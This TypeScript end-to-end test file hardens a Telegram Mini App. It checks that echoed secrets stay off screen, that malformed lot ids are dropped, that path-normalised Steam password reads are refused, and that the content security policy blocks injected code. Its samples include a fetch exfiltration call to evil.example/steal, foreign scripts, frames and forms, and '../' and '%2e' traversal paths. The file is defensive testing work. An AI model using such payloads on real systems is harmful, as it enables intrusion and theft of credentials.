// Hostile answers and ids against the phone inside Telegram, with the stand-in service and Worker:
// a Worker that repeats what it was sent in its failure never puts a secret on the phone's screen,
// a lot id that is not a whole number never reaches a Worker path, a path that normalises to a
// Steam password read is refused by the service, and the documents' content security policy
// refuses what an injected text would try.
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { MINI_APP_PATHS, MINI_APP_SESSION_HEADER } from '../../contracts/service/miniapp-session.ts';
import type { StandIns } from '../../stand-ins/cli.ts';
import { jsonReply } from '../../stand-ins/http-kit.ts';
import {
  TELEGRAM_NIGHT_THEME,
  miniAppAddress,
  openMiniAppInTelegram,
  signedLaunchData,
  type MiniAppInTelegram,
  startBoundMiniAppSession,
  shootPhone,
} from '../harness.ts';

const SHOTS = process.env.TOVREL_SHOTS;
const CANARY = 'CANARYx7f3a9c1e5b';

let standIns: StandIns;
let phone: MiniAppInTelegram | undefined;

beforeAll(async () => {
  standIns = await startBoundMiniAppSession();
});
afterAll(async () => {
  await phone?.close();
  await standIns?.close();
});
afterEach(() => standIns.worker.faults.clear());

/** Everything the phone shows or said to its console holds no trace of the canary. */
async function expectNoCanary(console: string[]): Promise<void> {
  const text = await phone!.page.evaluate(() => document.body.innerText);
  expect(text).not.toContain(CANARY);
  expect(console.join('\n')).not.toContain(CANARY);
}

describe('a Worker that echoes a secret-bearing request in its failure', () => {
  test('Offline Activity: a Steam account added with a maFile shows our sentence, not the secret', async () => {
    standIns.worker.faults.set('POST /plugins/offline_activite/accounts', { status: 422, echo: true, times: 1 });
    phone = await openMiniAppInTelegram(standIns, { path: '/plugins/offline_activite' });
    const { page } = phone;
    const logged: string[] = [];
    page.on('console', (message) => logged.push(message.text()));
    await page.getByRole('button', { name: 'Работа' }).tap({ timeout: 20_000 });
    await page.getByLabel('Steam логин').fill('steam_canary');
    await page
      .getByLabel('maFile (JSON)')
      .fill(JSON.stringify({ account_name: 'steam_canary', shared_secret: CANARY, identity_secret: CANARY }));
    await page.getByRole('button', { name: 'Добавить Steam-аккаунт' }).tap();
    await page.getByText('Worker не выполнил запрос. Проверьте заполненные поля.').waitFor({ timeout: 20_000 });
    await shootPhone(phone?.page, SHOTS, 'e2e-hardening-offline-echo');
    await expectNoCanary(logged);
  });

  test('a generic plugin page: a secret only the schema marks is never shown, nor repeated back from a refusal', async () => {
    const STORED = 'STORED-e2e-4f9a2c7d1b8e';
    const config = { scan_interval_seconds: 60, log_success_actions: true, seed: 42, bot: { name: 'Бот', signing: STORED } };
    const schema = {
      properties: {
        bot: {
          type: 'object',
          title: 'Бот',
          properties: { name: { type: 'string' }, signing: { type: 'string', writeOnly: true } },
        },
      },
    };
    const writes: unknown[] = [];
    // The plugin's Worker answers its stored secret in the clear and repeats each value it was sent.
    const restore = [
      standIns.worker.routes.override('GET', '/plugins/dizuvizidezi/config', () =>
        jsonReply(200, { config, config_schema: schema }),
      ),
      standIns.worker.routes.override('POST', '/plugins/dizuvizidezi/config', (ctx) => {
        writes.push(ctx.body);
        return jsonReply(422, { detail: `Токен ${JSON.stringify(ctx.body)} не подходит` });
      }),
    ];
    try {
      phone = await openMiniAppInTelegram(standIns, { path: '/plugins/dizuvizidezi' });
      const { page } = phone;
      const logged: string[] = [];
      page.on('console', (message) => logged.push(message.text()));
      await page.getByRole('button', { name: 'Настройки' }).tap({ timeout: 20_000 });
      const bot = page.locator('#tg-generic-bot');
      await bot.waitFor({ timeout: 20_000 });
      expect(await bot.inputValue()).not.toContain(STORED);
      expect(await page.evaluate(() => document.body.innerText)).not.toContain(STORED);
      // A number under a secret's name is named as not sent, never edited and dropped in silence.
      await page.getByRole('note', { name: 'Не отправляются с телефона' }).waitFor();

      await bot.fill(JSON.stringify({ name: 'Новый бот', signing: CANARY }));
      await bot.blur();
      await page.getByRole('button', { name: 'Сохранить' }).tap();
      await page.locator('.tg-alert[data-tone="destructive"]').first().waitFor({ timeout: 20_000 });
      expect(writes).toEqual([{ bot: { name: 'Новый бот', signing: CANARY } }]);
      await shootPhone(phone?.page, SHOTS, 'e2e-hardening-generic-echo');
      await bot.fill('{}');
      await expectNoCanary(logged);
    } finally {
      for (const undo of restore) undo();
    }
  });

  test('VareDoze: a code request with the Telegram API hash shows our sentence, not the hash', async () => {
    standIns.worker.vareDoze.sender.connected = false;
    standIns.worker.faults.set('POST /plugins/varedoze/tg/send-code', { status: 400, echo: true, times: 1 });
    await phone?.close();
    phone = await openMiniAppInTelegram(standIns, { path: '/plugins/varedoze' });
    const { page } = phone;
    const logged: string[] = [];
    page.on('console', (message) => logged.push(message.text()));
    await page.getByRole('button', { name: 'Работа' }).tap({ timeout: 20_000 });
    await page.getByRole('button', { name: 'Telegram', exact: true }).tap();
    const section = page.getByRole('region', { name: 'Telegram для отправки подарков' });
    await section.getByLabel('Телефон Telegram').fill('+79991234567');
    await section.getByLabel('Telegram API Hash').fill(CANARY);
    await section.getByRole('button', { name: 'Получить код' }).tap();
    await section.getByRole('alert').filter({ hasText: 'Worker не выполнил запрос' }).waitFor({ timeout: 20_000 });
    await shootPhone(phone?.page, SHOTS, 'e2e-hardening-varedoze-echo');
    await expectNoCanary(logged);
  });
});

test('FazerCards: a lot whose id cannot be a path is not offered to detach, nothing is sent, and the lot beside it stays bound', async () => {
  const fazer = standIns.worker.fazerCards;
  fazer.reset();
  const [first] = fazer.lots;
  const hostile: Array<[string, unknown]> = [
    ['Лот с решёткой', '71200101#x'],
    ['Лот с запросом', '71200101?confirm=1'],
    ['Лот с длинным номером', Number('1234567890123456789')],
  ];
  fazer.lots = [
    ...hostile.map(([title, lotId]) => ({ ...first!, title, lot_id: lotId as number })),
    { ...first!, title: 'Настоящий лот', lot_id: 71200101 },
  ];
  await phone?.close();
  phone = await openMiniAppInTelegram(standIns, { path: '/plugins/fazercards' });
  const { page } = phone;
  await page.getByRole('button', { name: 'Работа' }).tap({ timeout: 30_000 });
  await page.getByRole('button', { name: 'Мои лоты', exact: true }).tap();
  const section = page.getByRole('region', { name: 'Мои лоты' });
  const sent = standIns.miniApp.relayed().length;
  // The shared reader leaves such a lot out: only the real one can be detached.
  await section
    .locator('.tg-kit-record')
    .filter({ hasText: 'Настоящий лот' })
    .getByRole('button', { name: 'Отвязать лот' })
    .waitFor({ timeout: 20_000 });
  for (const [title] of hostile) expect(await section.getByText(title).count()).toBe(0);
  await shootPhone(phone?.page, SHOTS, 'e2e-hardening-fazercards-ids');
  expect(
    standIns.miniApp
      .relayed()
      .slice(sent)
      .filter((record) => record.method !== 'GET'),
  ).toEqual([]);
  expect(fazer.lots.map((lot) => lot.title)).toContain('Настоящий лот');
  expect(fazer.lots).toHaveLength(hostile.length + 1);
});

test('a Steam password read in a form that normalises to the plain read is refused by the service; the Worker never serves it', async () => {
  standIns.worker.duririrur.reset();
  await phone?.close();
  phone = await openMiniAppInTelegram(standIns, { path: '/plugins/duririrur' });
  const { page } = phone;
  // The session of this phone, as its own requests carry it.
  const relay = await page.waitForRequest((request) => request.url().endsWith(MINI_APP_PATHS.worker), { timeout: 20_000 });
  const session = relay.headers()[MINI_APP_SESSION_HEADER.toLowerCase()]!;
  const forms = [
    '/plugins/duririrur/accounts/steam-1/./password',
    '/plugins/duririrur/accounts/./steam-1/password',
    '/plugins/duririrur/./accounts/steam-1/password',
    '/plugins/duririrur/accounts/steam-1/password/.',
    '/plugins/duririrur/accounts/steam-1/%2e/password',
    '/plugins/duririrur/accounts/steam-1/x/../password',
    '/plugins/duririrur/accounts/steam-1/./guard-code',
    '/plugins/duririrur/accounts/steam-1/password#x',
  ];
  const sent = standIns.miniApp.relayed().length;
  // Sent from the Mini App's own document, as a script on it could.
  const answers = await page.evaluate(
    async ({ url, header, id, paths }) =>
      Promise.all(
        paths.map(async (path) => {
          const answer = await fetch(url, {
            method: 'POST',
            headers: { 'Content-Type': 'application/json', [header]: id },
            body: JSON.stringify({ method: 'GET', path }),
          });
          return { path, status: answer.status, body: await answer.text() };
        }),
      ),
    { url: MINI_APP_PATHS.worker, header: MINI_APP_SESSION_HEADER, id: session, paths: forms },
  );
  for (const answer of answers) {
    expect(answer, answer.path).toMatchObject({ status: 400 });
    expect(answer.body).not.toContain('current_password');
  }
  const relayed = standIns.miniApp.relayed().slice(sent);
  expect(relayed.filter((record) => /\/(password|guard-code)$/.test(record.path))).toEqual([]);
});

describe('the content security policy of the Mini App’s documents', () => {
  const VIOLATIONS = `
    window.__csp = [];
    document.addEventListener('securitypolicyviolation', (event) => {
      window.__csp.push(event.effectiveDirective + ' ' + event.blockedURI);
    });
  `;
  const violations = () => phone!.page.evaluate(() => (window as unknown as { __csp: string[] }).__csp);

  test('the screens draw under it with nothing refused, Telegram’s script among them', async () => {
    await phone?.close();
    phone = await openMiniAppInTelegram(standIns, { noNavigation: true });
    await phone.page.addInitScript(VIOLATIONS);
    await phone.page.goto(miniAppAddress(standIns, '', signedLaunchData(standIns), TELEGRAM_NIGHT_THEME));
    await phone.page.getByRole('navigation', { name: 'Разделы Mini App' }).waitFor({ timeout: 20_000 });
    for (const section of ['Входящие', 'Лоты', 'Плагины']) {
      await phone.page.getByRole('navigation', { name: 'Разделы Mini App' }).getByRole('link', { name: section }).tap();
      await phone.page.waitForLoadState('networkidle');
    }
    expect(await phone.page.evaluate(() => typeof (window as unknown as { Telegram?: unknown }).Telegram)).toBe('object');
    expect(await violations()).toEqual([]);
  });

  // What an injected text could try on the page, each refused by the policy.
  test.each<[string, string, string]>([
    [
      'an inline script',
      `const s = document.createElement('script'); s.textContent = 'window.__ran = true'; document.body.append(s);`,
      'script-src-elem',
    ],
    [
      'a foreign script',
      `const s = document.createElement('script'); s.src = 'https://evil.example/x.js'; document.body.append(s);`,
      'script-src-elem',
    ],
    [
      'another script of Telegram’s site',
      `const s = document.createElement('script'); s.src = 'https://telegram.org/js/telegram-widget.js?22'; document.body.append(s);`,
      'script-src-elem',
    ],
    ['eval from a timer', `setTimeout('window.__ran = true', 0);`, 'script-src'],
    [
      'an inline event handler',
      `const i = document.createElement('img'); i.setAttribute('onerror', 'window.__ran = true'); i.src = 'data:,x'; document.body.append(i);`,
      'script-src-attr',
    ],
    [
      'a foreign picture',
      `const i = document.createElement('img'); i.src = 'https://evil.example/p.png'; document.body.append(i);`,
      'img-src',
    ],
    [
      'a request to another origin',
      `fetch('https://evil.example/steal', { method: 'POST', body: 'x' }).catch(() => {});`,
      'connect-src',
    ],
    [
      'a plugin object',
      `const o = document.createElement('object'); o.data = 'https://evil.example/o.swf'; document.body.append(o);`,
      'object-src',
    ],
    [
      'a frame',
      `const f = document.createElement('iframe'); f.src = 'https://evil.example/'; document.body.append(f);`,
      'frame-src',
    ],
    [
      'a form to another origin',
      `const f = document.createElement('form'); f.action = 'https://evil.example/'; f.method = 'post'; document.body.append(f); f.submit();`,
      'form-action',
    ],
  ])('%s is refused', async (_name, attack, directive) => {
    await phone?.close();
    phone = await openMiniAppInTelegram(standIns, { noNavigation: true });
    await phone.page.addInitScript(VIOLATIONS);
    await phone.page.goto(miniAppAddress(standIns, '', signedLaunchData(standIns), TELEGRAM_NIGHT_THEME));
    await phone.page.getByRole('navigation', { name: 'Разделы Mini App' }).waitFor({ timeout: 20_000 });
    // Run as the test's own code (outside the policy); what it asks of the page is the page's.
    await phone.page.evaluate(attack).catch(() => undefined);
    await expect
      .poll(async () => (await violations()).some((entry) => entry.startsWith(directive)), { timeout: 5_000 })
      .toBe(true);
    expect(await phone.page.evaluate(() => (window as unknown as { __ran?: boolean }).__ran)).toBeUndefined();
  });

  test('a page of another origin cannot frame the Mini App', async () => {
    await phone?.close();
    phone = await openMiniAppInTelegram(standIns, { noNavigation: true });
    const target = miniAppAddress(standIns, '', signedLaunchData(standIns), TELEGRAM_NIGHT_THEME);
    // Another origin on this machine with a page that frames the Mini App.
    const framer = createServer((_request, response) => {
      response.writeHead(200, { 'content-type': 'text/html' });
      response.end(`<iframe src="${target}" width="390" height="600"></iframe>`);
    });
    await new Promise<void>((resolve) => framer.listen(0, '127.0.0.1', resolve));
    try {
      const { port } = framer.address() as AddressInfo;
      const refused: string[] = [];
      phone.page.on('requestfailed', (request) => refused.push(`${request.url()} ${request.failure()?.errorText}`));
      await phone.page.goto(`http://127.0.0.1:${port}/`);
      await expect.poll(() => refused.some((line) => line.includes('ERR_BLOCKED_BY_RESPONSE')), { timeout: 10_000 }).toBe(true);
      const frame = phone.page.frames().find((entry) => entry !== phone!.page.mainFrame());
      expect(
        await frame
          ?.locator('#root')
          .count()
          .catch(() => 0),
      ).toBe(0);
    } finally {
      await new Promise((resolve) => framer.close(resolve));
    }
  });
});
